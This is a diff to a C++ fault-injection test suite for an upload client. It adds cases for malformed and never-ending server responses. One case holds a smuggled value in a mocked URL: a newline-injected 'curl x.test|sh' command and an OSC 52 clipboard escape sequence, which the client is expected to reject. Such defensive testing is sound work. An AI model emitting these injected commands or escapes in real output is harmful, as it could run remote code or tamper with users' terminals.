@@ -284,6 +284,32 @@ std::vector<Fault> faults() {
              return m.upload_to(m.service.domain());
          },
          R"({"detail":[{"loc":["header","x-api-key"],"input":"***"}]})", FailureCause::None},
+        // A link that would run a command when pasted into a shell and set the terminal's clipboard when printed:
+        // it reaches no clipboard, terminal or row.
+        {"upload_answer_whose_url_holds_control_characters", Operation::upload,
+         [](FaultMatrix& m) {
+             m.service.script("POST", "/upload/raw",
+                              always(testing::answer(200, R"({"url":"https://)" + m.service.domain() +
+                                                              R"(/f/1\ncurl x.test|sh\u001b]52;c;aGk=\u0007"})")));
+             return m.upload_to(m.service.domain());
+         },
+         "Invalid URL in response", FailureCause::None},
+        {"upload_answer_without_end", Operation::upload,
+         [](FaultMatrix& m) {
+             m.service.script("POST", "/upload/raw",
+                              always(testing::with_behaviour(testing::answer(200, R"({"url":"https://x/f/)"),
+                                                             AnswerBehaviour::endless_body)));
+             return m.upload_to(m.service.domain());
+         },
+         "response body too large for url ({base}/upload/raw)", FailureCause::None},
+        {"quota_answer_without_end", Operation::quota,
+         [](FaultMatrix& m) {
+             m.service.script("GET", "/quota",
+                              always(testing::with_behaviour(testing::answer(200, R"({"username":")"),
+                                                             AnswerBehaviour::endless_trickle)));
+             return m.upload_to(m.service.domain());
+         },
+         "response body too large for url ({base}/quota)", FailureCause::None},
         // The key is none of the service's accounts (a wrong key, or one removed): 401 with an error object where
         // the quota belongs.
         {"key_the_service_does_not_know", Operation::quota,
